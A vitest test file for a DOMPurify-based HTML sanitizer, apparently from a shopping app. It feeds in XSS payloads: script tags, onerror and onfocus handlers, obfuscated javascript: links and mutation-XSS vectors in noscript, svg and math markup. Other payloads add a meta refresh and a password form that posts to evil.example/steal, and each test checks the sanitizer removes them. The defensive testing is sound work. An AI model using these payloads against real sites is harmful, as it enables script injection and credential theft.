// @vitest-environment jsdom
// DOMPurify needs a full DOM: happy-dom's parser keeps what DOMPurify removes
import { describe, expect, it } from 'vitest'
import { safeHtml } from './safe-html'

/**
 * Names are in upper case because dangers converts each tagName first: svg and math elements
 * report theirs in lower case.
 */
const forbiddenTags = new Set(['SCRIPT', 'STYLE', 'LINK', 'META', 'BASE', 'IFRAME', 'FRAME', 'OBJECT', 'EMBED', 'FORM', 'INPUT', 'BUTTON', 'SELECT', 'TEXTAREA', 'OPTION', 'LABEL', 'FIELDSET', 'DIALOG', 'SVG', 'MATH', 'TEMPLATE', 'NOSCRIPT'])
/**
 * Attributes that can hold an address; their values are tested for schemes that carry script or a
 * page of their own.
 */
const addressAttributes = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data']

/** Whatever in a shown text could run script, cover the app or send a form; empty when safe. */
function dangers(html: string): string[] {
  // the page shows the text through innerHTML, so it is judged as parsed again
  const holder = document.createElement('div')
  holder.innerHTML = html
  const found: string[] = []
  // The content of a template sits in a separate fragment that this query does not enter, so the
  // TEMPLATE element itself has to count as a finding.
  for (const element of holder.querySelectorAll('*')) {
    if (forbiddenTags.has(element.tagName.toUpperCase())) found.push('tag ' + element.tagName)
    for (const { name, value } of Array.from(element.attributes)) {
      // Event handlers are recognised by their prefix, so no list of event names has to be kept up
      // to date.
      if (/^on/i.test(name)) found.push('handler ' + name)
      // With style a text could lay itself over the app; with class or id it could pick up the
      // app's own rules.
      if (['style', 'class', 'id'].includes(name)) found.push('attribute ' + name)
      // a browser ignores control characters and spaces in an address's scheme
      // eslint-disable-next-line no-control-regex
      if (addressAttributes.includes(name) && /^(javascript|vbscript|data):/i.test(value.replace(/[\u0000-\u0020]/g, ''))) {
        // Only a picture may carry a data address, and only one of an image type. This exception
        // reads the value as written, so one with a blank in front is still reported.
        if (!(element.tagName === 'IMG' && /^data:image\//i.test(value))) found.push('address ' + value)
      }
    }
  }
  // Findings are returned as text and not as a yes or no, so a failing case names the tag, handler
  // or address that got through.
  return found
}

describe('safe HTML', () => {
  // The payloads try script through elements, handlers and addresses, then markup whose structure
  // can change when it is parsed a second time, then styling that hides or covers the app, and
  // last form controls that ask for input.
  it.each([
    ['script element', '<p>a</p><script>alert(1)</script>'],
    ['picture error handler', '<img src=x onerror=alert(1)>'],
    ['handler on the body', '<body onload=alert(1)><p>b</p></body>'],
    ['handler that fires by focus', '<div tabindex=0 autofocus onfocus=alert(1)>c</div>'],
    ['svg with a load handler', '<svg onload=alert(1)><circle r=1 /></svg>'],
    ['javascript link', '<a href="javascript:alert(1)">d</a>'],
    ['javascript link in mixed case and with a tab', '<a href=" JaVa&#x09;ScRiPt:alert(1)">e</a>'],
    ['page in a data link', '<a href="data:text/html,<script>alert(1)</script>">f</a>'],
    ['frame and embedded object', '<iframe src="javascript:alert(1)"></iframe><object data="x.swf"></object><embed src="x.swf">'],
    ['refresh and base address', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">'],
    ['template content', '<template><img src=x onerror=alert(1)></template>'],
    ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['svg style mutation', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>"></svg>'],
    ['math table mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['nested form mutation', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
    ['unquoted style drawing a fixed overlay', '<div style=position:fixed;inset:0;z-index:99999;background:#fff>领奖</div>'],
    ['style element', '<style>body{display:none}</style><p>g</p>'],
    ["app's own overlay class and launch screen id", '<div class="van-overlay">h</div><div id="launch-screen">i</div>'],
    ['password form posting elsewhere', '<form action="https://evil.example/steal" method="post"><label>密码</label><input type="password" name="p"><select><option>1</option></select><textarea></textarea><button formaction="https://evil.example">登录</button></form>'],
    ['form control outside a form', '<input type="password" form="f"><button popovertarget="x">j</button>']
  ])('%s: runs no script, covers nothing, posts nothing', (_name, payload) => {
    const shown = safeHtml(payload)
    expect(dangers(shown)).toEqual([])
    // showing it again changes nothing: no mutation left for a second parse
    expect(safeHtml(shown)).toBe(shown)
  })

  it('keeps ordinary rich text', () => {
    // The tbody is written out because the parser inserts one into a table that lacks it, and the
    // output would then differ from the input.
    const html = '<p>好酒<b>香</b></p><img src="https://img.example.com/a.jpg" alt="酒"><table><tbody><tr><td>1</td></tr></tbody></table>'
    expect(safeHtml(html)).toBe(html)
  })

  // The order matters, since whole strings are compared: openLinksOutside removes both attributes
  // and then sets target before rel, so they come out last and in this order.
  const outside = 'target="_blank" rel="noopener noreferrer"'
  // What happens to a link depends on its address: http, https and addresses without a scheme get
  // the new tab, a fragment loses its href, and tel and mailto get neither target nor rel. A
  // target or rel that the text brought along is dropped, as "_top" and "opener" show.
  it.each([
    ['an outside site', '<a href="https://shop.example.com/x">看看</a>', `<a href="https://shop.example.com/x" ${outside}>看看</a>`],
    ['an address without a scheme of its own', '<a href="//cdn.example.com/a">a</a><a href="/pages/product/product?id=3">b</a>', `<a href="//cdn.example.com/a" ${outside}>a</a><a href="/pages/product/product?id=3" ${outside}>b</a>`],
    ['a link that asks to replace the app or to keep its opener', '<a href="http://x.example" target="_top" rel="opener">c</a>', `<a href="http://x.example" ${outside}>c</a>`],
    ['a link of an image map', '<map name="m"><area href="https://x.example" alt="d"></map>', `<map name="m"><area href="https://x.example" alt="d" ${outside}></map>`],
    ['a mere fragment: it goes nowhere', '<a href="#top">e</a>', '<a>e</a>'],
    ['a phone number and a mail address: the phone handles them', '<a href="tel:4008001234">f</a><a href="mailto:kf@example.com">g</a>', '<a href="tel:4008001234">f</a><a href="mailto:kf@example.com">g</a>']
  ])('a link to %s', (_name, html, shown) => {
    expect(safeHtml(html)).toBe(shown)
    // A second pass removes target and rel and sets them again in the same order, so text that was
    // already treated comes out unchanged.
    expect(safeHtml(shown)).toBe(shown)
  })

  it('rewrites on the parsed document before sanitising', () => {
    // The callback gets the document while the onerror handler is still on the picture, and it
    // changes the same tree that is sanitised next.
    const shown = safeHtml('<p>x</p><img src=a.jpg onerror=alert(1)>', (doc) => {
      for (const picture of doc.querySelectorAll('img')) picture.setAttribute('src', 'https://img.example.com/' + picture.getAttribute('src'))
    })
    // The new address stays and the handler is gone. Because sanitising comes last, whatever a
    // rewrite adds passes through it as well.
    expect(shown).toBe('<p>x</p><img src="https://img.example.com/a.jpg">')
  })

  it('gives nothing for no text', () => {
    // Empty text returns before anything is parsed.
    expect(safeHtml('')).toBe('')
  })
})
